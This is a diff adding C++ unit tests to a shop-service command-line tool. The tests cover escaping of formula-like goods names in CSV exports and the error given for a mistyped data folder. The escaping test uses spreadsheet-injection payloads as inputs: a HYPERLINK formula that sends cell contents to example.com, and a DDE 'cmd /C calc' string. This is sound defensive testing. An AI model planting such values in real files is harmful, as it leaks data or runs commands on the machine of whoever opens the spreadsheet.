@@ -156,6 +156,36 @@ TEST_F(CommandLineTest, CsvReadsBackWithBomQuotingChineseAndLocalTime) {
     EXPECT_EQ(counts[2][3], "");
 }
 
+// Any client that knows a shop ID can send these texts; the owner opens the export in a
+// spreadsheet, which must show them, not run them.
+TEST_F(CommandLineTest, TextsThatASpreadsheetWouldRunAsFormulasAreExportedAsText) {
+    struct Case {
+        std::string sent, exported;
+    };
+    const Case cases[] = {
+        {R"(=HYPERLINK("http://example.com/?"&B2,"可乐"))",
+         R"('=HYPERLINK("http://example.com/?"&B2,"可乐"))"},
+        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1", "'\t=1"},
+        {"-3", "-3"},
+        {"+2.50", "+2.50"},
+        {"可乐 = 3", "可乐 = 3"},
+    };
+    {
+        Store store(data.databasePath());
+        for (const Case& sent : cases)
+            store.saveGoods("100001", {"6900000000048", sent.sent, sent.sent, "1", "1", "1", ""});
+    }
+    const auto rows = exported({"export", "--shop", "100001", "goods"});
+    ASSERT_EQ(rows.size(), std::size(cases) + 1);
+    for (size_t i = 0; i < std::size(cases); ++i) {
+        EXPECT_EQ(rows[i + 1][3], cases[i].exported) << "name " << cases[i].sent;
+        EXPECT_EQ(rows[i + 1][4], cases[i].exported) << "goods number " << cases[i].sent;
+    }
+}
+
 TEST_F(CommandLineTest, ACountTakesItsNameFromTheShopsGoodsElseTheCatalogue) {
     std::ofstream(data.path + "/catalog.csv") << "6900000000031,雪碧,330ml,3\n"
                                                  "6900000000048,芬达,330ml,3\n";
@@ -250,6 +280,26 @@ TEST_F(CommandLineTest, ABadCommandLineSaysWhatIsWrongInOneLine) {
     ASSERT_EQ(service({"void", "--shop", "200002", "--record", "1"}).status, 0);
     EXPECT_EQ(service({"void", "--shop", "200002", "--record", "1"}).err,
               "pelmora-shop-service: record 1 is void already\n");
+}
+
+// A mistyped --data is said to hold nothing, instead of answering "no shops" from a folder
+// made on the spot.
+TEST_F(CommandLineTest, ACommandThatReadsDataDoesNotMakeAFolderOfItsOwn) {
+    const std::string typo = data.path + "/typo";
+    const std::vector<std::string> cases[] = {
+        {"list-shops"},
+        {"catalog"},
+        {"export", "--shop", "100001"},
+        {"void", "--shop", "100001", "--record", "1"},
+    };
+    for (std::vector<std::string> arguments : cases) {
+        arguments.insert(arguments.end(), {"--data", typo});
+        const Outcome run = runProgram(SHOP_SERVICE_EXECUTABLE, arguments);
+        EXPECT_EQ(run.status, 1) << arguments[0];
+        EXPECT_EQ(run.err, "pelmora-shop-service: no service data in " + typo + "\n");
+        EXPECT_EQ(run.out, "");
+        EXPECT_FALSE(std::filesystem::exists(typo)) << arguments[0];
+    }
 }
 
 TEST_F(CommandLineTest, ListsShopsAndSearchesTheCatalogue) {
